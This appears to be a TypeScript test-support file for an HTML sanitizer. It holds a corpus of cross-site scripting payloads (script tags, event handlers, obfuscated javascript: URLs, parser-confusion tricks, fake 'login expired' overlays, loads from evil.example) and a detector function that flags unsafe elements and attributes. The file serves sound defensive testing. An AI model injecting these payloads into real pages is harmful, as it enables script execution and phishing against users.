/**
 * Markup an attacker would put into any text the server hands back: scripts,
 * event handlers, script URLs, foreign frames, style tricks and parser
 * confusion. Each payload, if it worked, would run code or draw over the app.
 */
export const XSS_CORPUS: readonly string[] = [
  '<script>window.__pwned=1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__pwned=1">',
  '<img src="x" ONERROR=window.__pwned=1>',
  '<svg onload=window.__pwned=1>',
  '<svg><script>window.__pwned=1</script></svg>',
  '<math><mi xlink:href="javascript:window.__pwned=1">x</mi></math>',
  '<body onload=window.__pwned=1>',
  '<iframe src="javascript:window.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<a href="javascript:window.__pwned=1">x</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">x</a>',
  '<a href="  javascript:window.__pwned=1">x</a>',
  '<a href="java&#x09;script:window.__pwned=1">x</a>',
  '<a href="&#106;avascript:window.__pwned=1">x</a>',
  '<a href="data:text/html,<script>window.__pwned=1</script>">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<img src="javascript:window.__pwned=1">',
  '<form action="javascript:window.__pwned=1"><button>x</button></form>',
  '<input autofocus onfocus=window.__pwned=1>',
  '<details open ontoggle=window.__pwned=1>',
  '<video><source onerror=window.__pwned=1></video>',
  '<audio src=x onerror=window.__pwned=1>',
  '<marquee onstart=window.__pwned=1>',
  '<div onmouseover="window.__pwned=1">x</div>',
  '<p onclick="window.__pwned=1">tap</p>',
  '<style>*{display:none}</style>',
  '<link rel=stylesheet href=//evil.example/x.css>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">登录已过期</div>',
  '<div style="POSITION : absolute; inset:0">登录已过期</div>',
  '<div style="margin-top:-2000px">x</div>',
  '<div style="transform:translateY(-100vh)">x</div>',
  '<div style="background:url(javascript:window.__pwned=1)">x</div>',
  '<div style="width:expression(window.__pwned=1)">x</div>',
  '<div style="color:red;position:fixed">x</div>',
  '<div style="pos\\ition:fixed">x</div>',
  '<div style="color:red/**/;position:fixed">x</div>',
  '<div class="van-overlay van-popup">登录已过期</div>',
  '<a href="https://evil.example" target="_top">登录已过期，请点击这里</a>',
  '<img src=x:x onerror=window.__pwned=1 //>',
  '"><script>window.__pwned=1</script>',
  "'><img src=x onerror=window.__pwned=1>",
  '<!--<img src="--><img src=x onerror=window.__pwned=1>-->',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
  '<textarea><img src=x onerror=window.__pwned=1></textarea>',
  '<template><img src=x onerror=window.__pwned=1></template>',
  '<table><td background="javascript:window.__pwned=1">x</td></table>',
  '<isindex action=javascript:window.__pwned=1 type=image>',
  '<x-el onclick=window.__pwned=1>x</x-el>',
  '[微笑]<img src=x onerror=window.__pwned=1>[微笑]',
  '<img class="emoji" src="javascript:window.__pwned=1" alt="[微笑]">',
];

/** Elements that must never reach the screen from outside markup. */
export const FORBIDDEN_ELEMENTS = 'script,iframe,object,embed,form,input,svg,math,style,link,meta,base,video,audio,source,details,marquee,body,noscript,textarea,template,isindex,button,x-el';

/** Style properties that move or layer a box. */
export const POSITIONING = /\b(position|inset|top|left|right|bottom|z-index|margin|transform|translate|float|display)\s*:/i;

/** Finds everything in a piece of rendered markup that could run code or leave its box. */
export function unsafeParts(root: Element): string[] {
  // Results are short labels instead of a yes or no, so a failed comparison with an empty array
  // shows what got through. One element can add several labels: a button with an onclick gives
  // both <button> and onclick=. Only descendants are examined; the root belongs to the caller, so
  // its own attributes are not judged.
  const found: string[] = [];
  // Tag names are lowered because HTML elements report them in capitals, while SVG elements keep
  // their own case.
  for (const el of root.querySelectorAll(FORBIDDEN_ELEMENTS)) found.push(`<${el.tagName.toLowerCase()}>`);
  // This second pass also visits the elements already listed above, so their attributes are
  // reported as well.
  for (const el of root.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Browsers skip blanks and control characters inside a scheme.
      // eslint-disable-next-line no-control-regex
      const value = attr.value.replace(/[\s\0-\x1f]/g, '').toLowerCase();
      // The prefix alone decides, with no list of known events, so rarer handlers such as ontoggle
      // or onstart are caught without being named.
      if (name.startsWith('on')) found.push(`${name}=`);
      if (/^(javascript|vbscript|data):/.test(value)) found.push(`${name}=${value.slice(0, 12)}`);
      // Tests the raw value, since the pattern allows for blanks before the colon and ignores
      // case: "POSITION : absolute" matches. A hyphen counts as a word boundary, so
      // "margin-top:-2000px" is caught through "top:", whereas "text-align:center" passes.
      if (name === 'style' && (POSITIONING.test(attr.value) || /url\(|expression\(/i.test(attr.value))) found.push(`style=${attr.value}`);
      // For "emoji extra" the second name triggers the report. An empty class attribute is
      // reported too, because splitting an empty string yields one empty name that differs from
      // emoji.
      if (name === 'class' && attr.value.split(/\s+/).some((c) => c !== 'emoji')) found.push(`class=${attr.value}`);
      // These four are reported for being present, whatever their value. A background holding a
      // script address therefore adds two labels, one from the scheme check and one from here.
      if (name === 'target' || name === 'srcdoc' || name === 'background' || name === 'action') found.push(`${name}=`);
    }
  }
  // Forbidden elements come first, then attribute findings in document order. An empty array means
  // that none of the checks matched.
  return found;
}
